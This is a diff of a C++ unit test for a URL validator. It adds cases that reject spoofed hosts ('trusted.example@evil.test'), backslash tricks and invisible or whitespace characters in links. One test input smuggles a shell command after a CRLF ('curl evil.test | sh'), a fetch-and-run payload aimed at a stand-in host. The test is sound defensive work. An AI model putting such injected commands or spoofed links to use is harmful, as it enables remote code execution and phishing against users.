@@ -331,7 +331,7 @@ TEST(CloudLinks, OnlyAWebAddressIsKept) {
         {L"hTtP://h", true},
         {L"https://localhost:8443/o/shots/k.png?x=1#y", true},
         {L"https://[::1]:8443/o/k.png", true},
-        {L"https://user@host.test/a", true},
+        {L"https://user@host.test/a", false},
         {L"https://h.test/\x65E5\x672C.png", true},
         {L"https://h.test/%0D%0Aecho", true},
         {L"https://x.test/a.png\r\ncurl evil.test | sh", false},
@@ -368,9 +368,42 @@ TEST(CloudLinks, OnlyAWebAddressIsKept) {
         {L"https://user@/a", false},
         {L"https://[]/a", false},
         {L"", false},
+        {L"https://trusted.example@evil.test/", false},
+        {L"https://trusted.example:443@evil.test/a.png", false},
+        {L"https://@evil.test/", false},
+        {L"https://evil.test\\@trusted.example/", false},
+        {L"https://evil.test\\trusted.example/a.png", false},
+        {L"https://x.test/a\\b.png", false},
+        {L"https://x.test/a.png?u=me@x.test", true},
+        {L"https://x.test/a.png#me@x.test", true},
+        {L"https://x.test/@me/a.png", true},
+        {L"https://h.test/\xD83D\xDCF7.png", true},
+        {L"https://h.test/\xD834\xDD72", true},
     };
     for (const Case& c : cases)
         EXPECT_EQ(isWebLink(c.link), c.kept) << testing::PrintToString(c.link);
+    // White space of every kind and every invisible format character, in the host and in the path.
+    const char32_t blank[] = {
+        0x09,    0x0A,    0x0B,    0x0C,    0x0D,    0x1C,    0x1F,    0x20,    0x85,    0xA0,    0x1680,  0x2000,
+        0x2001,  0x2002,  0x2003,  0x2004,  0x2005,  0x2006,  0x2007,  0x2008,  0x2009,  0x200A,  0x2028,  0x2029,
+        0x202F,  0x205F,  0x3000,  0xAD,    0x600,   0x605,   0x61C,   0x6DD,   0x70F,   0x890,   0x8E2,   0x180E,
+        0x200B,  0x200C,  0x200D,  0x200E,  0x200F,  0x202A,  0x202C,  0x202E,  0x2060,  0x2061,  0x2062,  0x2063,
+        0x2064,  0x2065,  0x2066,  0x2069,  0x206A,  0x206D,  0x206F,  0xFEFF,  0xFFF9,  0xFFFA,  0xFFFB,  0x110BD,
+        0x110CD, 0x13430, 0x1343F, 0x1BCA0, 0x1BCA3, 0x1D173, 0x1D17A, 0xE0001, 0xE0020, 0xE0041, 0xE007F,
+    };
+    for (char32_t c : blank) {
+        std::wstring character;
+        if (c < 0x10000)
+            character = static_cast<wchar_t>(c);
+        else
+            character = {static_cast<wchar_t>(0xD800 + ((c - 0x10000) >> 10)),
+                         static_cast<wchar_t>(0xDC00 + ((c - 0x10000) & 0x3FF))};
+        for (const std::wstring& link :
+             {L"https://trusted.example" + character + L".evil.test/a.png", L"https://x.test/a" + character + L".png",
+              L"https://x.test/a.png" + character})
+            EXPECT_FALSE(isWebLink(link)) << testing::PrintToString(link) << " holds U+" << std::hex << std::uppercase
+                                          << static_cast<uint32_t>(c);
+    }
 }
 
 // A hostile link in a reply that is otherwise a success: the upload stands under its key, without a link.
